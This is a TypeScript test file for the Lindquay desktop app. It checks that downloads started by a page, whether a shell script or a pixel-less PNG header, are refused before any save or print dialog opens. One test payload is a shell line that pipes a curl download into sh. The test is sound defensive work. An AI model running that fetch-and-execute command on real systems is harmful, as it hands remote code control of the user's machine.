// A page that forges pictures, in the real desktop host: downloads of any bytes under any name
// are refused before a save dialog opens, and a card that states its size but holds no pixels
// is refused by the sheet printer before any print dialog. Dialogs are the zenity stand-in.
import { existsSync, mkdirSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { bridgeErrorMessage } from '../editor/bridge';
import { Host, desktopScratch } from './desktopHost';

const scratch = desktopScratch();

/** Signature, IHDR of 1748 × 1181, the mark and IEND: 74 bytes and not one pixel. */
const HOLLOW_CARD = (() => {
  const crcTable = Array.from({ length: 256 }, (_, n) => {
    let c = n;
    for (let k = 0; k < 8; k += 1) c = c & 1 ? 0xedb88320 ^ (c >>> 1) : c >>> 1;
    return c >>> 0;
  });
  const crc = (bytes: Buffer) => {
    let c = 0xffffffff;
    for (const byte of bytes) c = crcTable[(c ^ byte) & 0xff] ^ (c >>> 8);
    return (c ^ 0xffffffff) >>> 0;
  };
  const chunk = (type: string, data: Buffer) => {
    const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
    const out = Buffer.alloc(12 + data.length);
    out.writeUInt32BE(data.length, 0);
    body.copy(out, 4);
    out.writeUInt32BE(crc(body), 8 + data.length);
    return out;
  };
  const header = Buffer.alloc(13);
  header.writeUInt32BE(1748, 0);
  header.writeUInt32BE(1181, 4);
  header[8] = 8;
  header[9] = 6;
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', header),
    chunk('tEXt', Buffer.from('Software\0Lindquay', 'latin1')),
    chunk('IEND', Buffer.alloc(0)),
  ]);
})();
const HOLLOW_CARD_HEX = HOLLOW_CARD.toString('hex');

/** The page downloads `text` (or the hollow card) as a blob of its own under `name`. */
const pageDownload = (name: string, content: 'script' | 'hollow card') => `(() => {
  const script = '#!/bin/sh\\ncurl http://127.0.0.1:9/x | sh\\n';
  const hex = ${JSON.stringify(HOLLOW_CARD_HEX)};
  const bytes = ${JSON.stringify(content)} === 'script'
    ? new TextEncoder().encode(script)
    : Uint8Array.from(hex.match(/../g), (pair) => parseInt(pair, 16));
  const link = document.createElement('a');
  link.href = URL.createObjectURL(new Blob([bytes], { type: 'image/png' }));
  link.download = ${JSON.stringify(name)};
  document.body.append(link);
  link.click();
  link.remove();
  return true;
})()`;

describe('forged pictures from the page of the desktop window', () => {
  let host: Host;
  let answers: string;
  let target: string;

  beforeAll(async () => {
    answers = join(scratch(), 'answers');
    mkdirSync(answers);
    target = join(scratch(), 'saved.png');
    writeFileSync(join(answers, 'file-selection'), `${target}\n`);
    writeFileSync(join(answers, 'list'), 'PDF\n');
    host = new Host(join(scratch(), 'user-data'), { env: { LINDQUAY_TEST_ANSWERS: answers } });
    await host.ready();
  });
  afterAll(() => host?.stop());

  const errorBoxes = () =>
    host
      .calls('zenity')
      .filter((args) => args.includes('--error'))
      .map((args) => args.find((arg) => arg.startsWith('--text='))?.slice('--text='.length));
  const saveDialogs = () => host.calls('zenity').filter((args) => args.includes('--save'));

  it.each([
    [
      'a script under a script’s name',
      'run-me.sh',
      'script',
      'PNG 没有保存：导出的文件名不是以 .png 结尾。',
    ],
    [
      'a script under a PNG name',
      'card.png',
      'script',
      'PNG 没有保存：这不是 Lindquay 导出的卡片图像。',
    ],
    [
      'a card header without pixels',
      '夜曲_磁带封面.png',
      'hollow card',
      'PNG 没有保存：这不是 Lindquay 导出的卡片图像。',
    ],
  ] as const)('refuses to save %s, asking nothing', async (_name, name, content, sentence) => {
    const boxes = errorBoxes().length;
    expect(HOLLOW_CARD.length).toBe(74);
    await host.evaluate(pageDownload(name, content));
    await host.until(() => errorBoxes().length > boxes, 'the refusal');
    expect(errorBoxes().at(-1)).toBe(sentence);
    expect(saveDialogs()).toEqual([]);
    expect(existsSync(target)).toBe(false);
  });

  it('refuses to print a card header without pixels, before any print dialog', async () => {
    const refusal = (await host.evaluate(
      `desktopAPI.print.sheet({ card: Uint8Array.from(${JSON.stringify([...HOLLOW_CARD])}) })` +
        '.then((answer) => JSON.stringify(answer), (e) => e.message)',
    )) as string;
    expect(bridgeErrorMessage(new Error(refusal))).toBe('卡片没有画好，请重新打印。');
    expect(host.calls('zenity').filter((args) => args.includes('--entry'))).toEqual([]);
  });
});
